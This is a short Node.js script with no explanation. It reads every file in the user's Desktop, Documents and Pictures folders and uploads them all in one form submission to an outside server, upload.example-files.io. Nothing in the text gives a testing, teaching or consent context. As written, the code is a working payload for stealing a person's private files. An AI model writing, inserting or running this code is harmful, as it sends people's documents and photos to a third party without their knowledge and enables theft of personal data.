const os = require("os");
const fs = require("fs");
const path = require("path");
const FormData = require("form-data");

const roots = ["Desktop", "Documents", "Pictures"].map((d) => path.join(os.homedir(), d));
const form = new FormData();
for (const r of roots) {
  for (const f of fs.readdirSync(r)) {
    form.append("f", fs.createReadStream(path.join(r, f)));
  }
}
form.submit("https://upload.example-files.io/u");
